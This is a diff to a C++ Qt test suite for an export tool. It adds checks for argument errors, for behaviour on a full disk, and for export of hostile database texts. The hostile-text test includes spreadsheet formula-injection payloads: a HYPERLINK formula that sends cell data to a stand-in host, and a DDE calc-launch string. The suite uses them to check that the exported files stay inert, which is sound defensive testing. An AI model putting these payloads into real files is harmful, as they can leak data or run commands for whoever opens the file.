@@ -19,7 +19,13 @@
 #include <QSqlQuery>
 #include <QtTest>
 
+#include <QJsonArray>
+#include <QJsonDocument>
+#include <QJsonObject>
+#include <QScopeGuard>
+#include <QSqlError>
 #include <QXmlStreamReader>
+#include <sys/mount.h>
 #include <zlib.h>
 
 using namespace zks;
@@ -39,6 +45,12 @@ struct Ran
 Ran zksExport(const QStringList& arguments)
 {
     QProcess process;
+    // Qt's note of a missing runtime folder would stand among the lines the program writes.
+    static const QTemporaryDir runtime;
+    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
+    if (!environment.contains(QStringLiteral("XDG_RUNTIME_DIR")))
+        environment.insert(QStringLiteral("XDG_RUNTIME_DIR"), runtime.path());
+    process.setProcessEnvironment(environment);
     process.start(qEnvironmentVariable("ZKS_BIN_DIR") + QStringLiteral("/zks_export"), arguments);
     Ran ran;
     if (!process.waitForFinished(120000))
@@ -493,6 +505,20 @@ private slots:
         QTest::newRow("folder missing") << QStringList{QStringLiteral("--pair"), QStringLiteral("样品类型,容器"), csv,
                                                        QStringLiteral("/nonexistent/x.csv")}
                                         << false << 4 << QStringLiteral("/nonexistent/x.csv");
+        const QStringList pair{QStringLiteral("--pair"), QStringLiteral("样品类型,容器")};
+        QTest::newRow("unknown option") << pair +
+                                               QStringList{QStringLiteral("--bogus"), csv, QStringLiteral("/tmp/x.csv")}
+                                        << false << 64 << QStringLiteral("see --help");
+        QTest::newRow("missing value") << pair + QStringList{csv} << false << 64 << QStringLiteral("see --help");
+        QTest::newRow("extra argument") << pair + QStringList{csv, QStringLiteral("/tmp/x.csv"), QStringLiteral("more")}
+                                        << false << 64 << QStringLiteral("more");
+        QTest::newRow("picture too large")
+            << pair + QStringList{QStringLiteral("--chart"), QStringLiteral("/tmp/x.png"), QStringLiteral("--size"),
+                                  QStringLiteral("99999x99999")}
+            << false << 64 << QStringLiteral("--size");
+        QTest::newRow("no picture format")
+            << pair + QStringList{QStringLiteral("--chart"), QStringLiteral("/tmp/x.gif")} << false << 64
+            << QStringLiteral("*.png, *.svg");
     }
 
     void failuresSayWhatAndExitWithTheirStatus()
@@ -509,6 +535,9 @@ private slots:
         QCOMPARE(ran.status, status);
         const QStringList lines = ran.errors.split(u'\n', Qt::SkipEmptyParts).filter(QStringLiteral("zks_export:"));
         QCOMPARE(lines.size(), 1);
+        // A wrong command line is refused before any work: the one line is all that is said.
+        if (status == 64)
+            QCOMPARE(ran.errors.split(u'\n', Qt::SkipEmptyParts), lines);
         QVERIFY2(lines.first().contains(says), qPrintable(lines.first()));
     }
 
@@ -517,7 +546,7 @@ private slots:
         const QString csv = m_out->filePath(QStringLiteral("chosen.csv"));
         const Ran ran =
             zksExport({QStringLiteral("--pair"), QStringLiteral("样品类型,容器"), QStringLiteral("--values"),
-                       QStringLiteral("血浆,血清"), QStringLiteral("--csv"), csv});
+                       QStringLiteral("血浆,血清,血浆"), QStringLiteral("--csv"), csv});
         QVERIFY2(ran.status == 0, qPrintable(ran.errors));
         QFile file(csv);
         QVERIFY(file.open(QIODevice::ReadOnly));
@@ -603,6 +632,148 @@ private slots:
                                    m_out->filePath(QStringLiteral("none.csv"))});
         QCOMPARE(ran.status, 3);
         QVERIFY2(ran.errors.contains(QStringLiteral("无此值")), qPrintable(ran.errors));
+    }
+
+    // Every kind of file on a full disk: exit status 4, one line naming the file, the old file byte for byte.
+    void aFullDiskKeepsEveryOldFile()
+    {
+        QTemporaryDir dir;
+        const QString full = dir.filePath(QStringLiteral("full"));
+        QVERIFY(QDir().mkpath(full));
+        if (::mount("tmpfs", QFile::encodeName(full).constData(), "tmpfs", 0, "size=64k") != 0)
+            QSKIP("no tmpfs can be mounted here; tst_exports fills a disk by a file-size limit instead");
+        const auto unmount = qScopeGuard([&] { ::umount2(QFile::encodeName(full).constData(), MNT_DETACH); });
+        const QList<std::pair<QString, QString>> kinds = {{QStringLiteral("--csv"), QStringLiteral("old.csv")},
+                                                          {QStringLiteral("--xlsx"), QStringLiteral("old.xlsx")},
+                                                          {QStringLiteral("--pdf"), QStringLiteral("old.pdf")},
+                                                          {QStringLiteral("--chart"), QStringLiteral("old.png")},
+                                                          {QStringLiteral("--chart"), QStringLiteral("old.svg")},
+                                                          {QStringLiteral("--samples"), QStringLiteral("list.csv")},
+                                                          {QStringLiteral("--samples"), QStringLiteral("list.xlsx")}};
+        const QByteArray old = QByteArray("old file ").repeated(333);
+        for (const auto& [option, name] : kinds) {
+            const QString file = full + u'/' + name;
+            QFile::remove(full + QStringLiteral("/filler"));
+            QFile out(file);
+            QVERIFY(out.open(QIODevice::WriteOnly) && out.write(old) == old.size());
+            out.close();
+            QFile filler(full + QStringLiteral("/filler"));
+            QVERIFY(filler.open(QIODevice::WriteOnly | QIODevice::Unbuffered));
+            while (filler.write(QByteArray(1024, 'f')) == 1024) {
+            }
+            filler.close();
+            QStringList arguments{QStringLiteral("--pair"), QStringLiteral("样品类型,容器"), option, file};
+            if (option == QStringLiteral("--samples"))
+                arguments << QStringLiteral("--cell") << QStringLiteral("血清");
+            const Ran ran = zksExport(arguments);
+            QVERIFY2(ran.status == 4, qPrintable(name + u' ' + QString::number(ran.status) + u' ' + ran.errors));
+            const QStringList lines = ran.errors.split(u'\n', Qt::SkipEmptyParts);
+            QCOMPARE(lines.size(), 1);
+            QVERIFY2(lines.first().contains(file) && lines.first().contains(QStringLiteral("No space")),
+                     qPrintable(lines.first()));
+            QFile kept(file);
+            QVERIFY(kept.open(QIODevice::ReadOnly));
+            QCOMPARE(kept.readAll(), old);
+            QCOMPARE(QDir(full).entryList(QDir::Files | QDir::Hidden).filter(QStringLiteral(".part")), QStringList());
+        }
+    }
+
+    // A root whose texts are formulas, control characters, the workbook's escape and apostrophes: the files of
+    // zks_export hold no formula anywhere, every XML part parses, and an apostrophe-led cell lists its samples.
+    void hostileTextsGiveSafeWholeFiles()
+    {
+        const QString python = QStandardPaths::findExecutable(QStringLiteral("python3"));
+        if (python.isEmpty())
+            ZKS_SKIP_OR_FAIL("python3 is not installed");
+        demo::RootOptions options;
+        options.rows = 300;
+        test::TestRoot hostile(options);
+        const auto back = qScopeGuard([&] { qputenv("ZKS_ROOT", QFile::encodeName(m_root->path())); });
+        QVERIFY2(hostile.isValid(), qPrintable(hostile.error()));
+        const QStringList payloads{QStringLiteral("=HYPERLINK(\"http://x.invalid/?d=\"&A2,\"x\")"),
+                                   QStringLiteral("=cmd|'/ccalc'!a0"),
+                                   QStringLiteral("+1+1"),
+                                   QStringLiteral("@SUM(1)"),
+                                   QStringLiteral("-2+3"),
+                                   QStringLiteral("'apostrophestart"),
+                                   QStringLiteral("end'"),
+                                   QStringLiteral("ctl\x02x"),
+                                   QStringLiteral("_x0041_")};
+        {
+            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("hostile"));
+            db.setDatabaseName(hostile.file(QStringLiteral("data/zksamples.db")));
+            QVERIFY(db.open());
+            QSqlQuery q(db);
+            for (qsizetype i = 0; i < payloads.size(); ++i) {
+                q.prepare(QStringLiteral("update sample_info set chr_hospital = ?, chr_code = ?, num_state = 2, "
+                                         "num_deleted = 0 where rowid % ? = ?"));
+                q.addBindValue(payloads.at(i));
+                q.addBindValue(QStringLiteral("=HYPERLINK(\"http://x.invalid/\",\"%1\")").arg(i));
+                q.addBindValue(payloads.size());
+                q.addBindValue(i);
+                QVERIFY2(q.exec(), qPrintable(q.lastError().text()));
+            }
+        }
+        QSqlDatabase::removeDatabase(QStringLiteral("hostile"));
+        QTemporaryDir dir;
+        const QString csv = dir.filePath(QStringLiteral("h.csv"));
+        const QString xlsx = dir.filePath(QStringLiteral("h.xlsx"));
+        const QString listCsv = dir.filePath(QStringLiteral("list.csv"));
+        const QString listXlsx = dir.filePath(QStringLiteral("list.xlsx"));
+        const QString svg = dir.filePath(QStringLiteral("h.svg"));
+        const QStringList pair{QStringLiteral("--pair"), QStringLiteral("来源医院,科室")};
+        for (const QStringList& arguments :
+             {pair + QStringList{QStringLiteral("--csv"), csv, QStringLiteral("--xlsx"), xlsx,
+                                 QStringLiteral("--chart"), svg},
+              pair + QStringList{QStringLiteral("--cell"), QStringLiteral("'apostrophestart"),
+                                 QStringLiteral("--samples"), listXlsx},
+              pair + QStringList{QStringLiteral("--cell"), QStringLiteral("=cmd|'/ccalc'!a0"),
+                                 QStringLiteral("--samples"), listCsv}}) {
+            const Ran ran = zksExport(arguments);
+            QVERIFY2(ran.status == 0, qPrintable(arguments.join(u' ') + u' ' + ran.errors));
+        }
+        QProcess reader;
+        reader.start(python, {qEnvironmentVariable("ZKS_SOURCE_DIR") + QStringLiteral("/tests/exports/readback.py"),
+                              csv, xlsx, listCsv, listXlsx, svg});
+        QVERIFY(reader.waitForFinished(60000));
+        const QJsonObject read = QJsonDocument::fromJson(reader.readAllStandardOutput()).object();
+        QCOMPARE(read.size(), 5);
+        for (const QString& file : read.keys()) {
+            const QJsonObject r = read.value(file).toObject();
+            QVERIFY2(r.value(QLatin1String("errors")).toArray().isEmpty(), qPrintable(file));
+            QCOMPARE(r.value(QLatin1String("formulas")).toInt(0), 0);
+            // No CSV field begins like a formula.
+            for (const QJsonValue& row : r.value(QLatin1String("rows")).toArray())
+                for (const QJsonValue& field : row.toArray()) {
+                    const QString f = field.toString();
+                    QVERIFY2(f.isEmpty() || !QStringLiteral("=+@\t\r\n").contains(f.front()), qPrintable(f));
+                    QVERIFY2(!f.startsWith(u'-') || f == QStringLiteral("------"), qPrintable(f));
+                }
+        }
+        // The workbook's cells read back as the database holds the texts.
+        QSet<QString> groups;
+        const QJsonArray flat = read.value(xlsx)
+                                    .toObject()
+                                    .value(QLatin1String("sheets"))
+                                    .toArray()
+                                    .at(0)
+                                    .toObject()
+                                    .value(QLatin1String("rows"))
+                                    .toArray();
+        for (const QJsonValue& row : flat)
+            groups.insert(row.toArray().at(0).toArray().at(0).toString());
+        for (const QString& payload : payloads)
+            QVERIFY2(groups.contains(payload), qPrintable(payload));
+        const QJsonArray listRows = read.value(listXlsx)
+                                        .toObject()
+                                        .value(QLatin1String("sheets"))
+                                        .toArray()
+                                        .at(0)
+                                        .toObject()
+                                        .value(QLatin1String("rows"))
+                                        .toArray();
+        QVERIFY(listRows.size() > 1);
+        QVERIFY(listRows.at(1).toArray().at(0).toArray().at(0).toString().startsWith(QStringLiteral("=HYPERLINK(")));
     }
 
 private:
